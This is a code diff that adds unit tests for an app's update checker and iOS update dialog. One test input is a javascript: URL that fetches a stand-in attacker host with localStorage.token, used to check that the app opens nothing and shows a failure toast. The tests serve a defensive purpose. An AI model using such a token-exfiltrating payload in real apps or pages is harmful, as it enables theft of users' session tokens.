@@ -85,6 +85,22 @@ describe('check', () => {
     expect(ask).toHaveBeenCalledWith({ type: 1, version: 1009 })
   })
 
+  it.each([
+    ['no record', null],
+    ['a record without a version', {}],
+  ])('a start with %s says no update and warns nothing', async (_name, rec) => {
+    installed()
+    vi.spyOn(systemApi, 'latestVersion').mockResolvedValue(rec as VerInfo | null)
+    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {})
+    const error = vi.spyOn(console, 'error').mockImplementation(() => {})
+    const vm = mount(Updatepage).vm as unknown as Dialog
+    await expect(vm.check()).resolves.toEqual({ needUp: false, lastVersion: null })
+    expect(warn).not.toHaveBeenCalled()
+    expect(error).not.toHaveBeenCalled()
+    warn.mockRestore()
+    error.mockRestore()
+  })
+
   it('sends the iOS platform code on iOS', async () => {
     system.setPlatform('ios')
     installed()
@@ -155,6 +171,22 @@ describe('the update', () => {
     expect(p.openURL).toHaveBeenCalledWith(store)
     expect(host.download).not.toHaveBeenCalled()
     expect(vm.show).toBe(true)
+  })
+
+  it.each([
+    ['a script address', 'javascript:fetch("//evil.example/?t="+localStorage.token)'],
+    ['a file address', 'file:///var/mobile/a.ipa'],
+    ['no address', ''],
+  ])('iOS full package with %s opens nothing and tells the user 更新失败', async (_name, apkUrl) => {
+    system.setPlatform('ios')
+    installed()
+    const host = packageHost()
+    const p = phone()
+    await opened(record({ apkUrl }))
+    await press('确认')
+    expect(p.openURL).not.toHaveBeenCalled()
+    expect(host.download).not.toHaveBeenCalled()
+    expect(p.toast).toHaveBeenCalledWith({ title: '更新失败', icon: 'none' })
   })
 
   it('forced: no cancel buttons, the backdrop does not close, 后台下载 still does and the install follows', async () => {
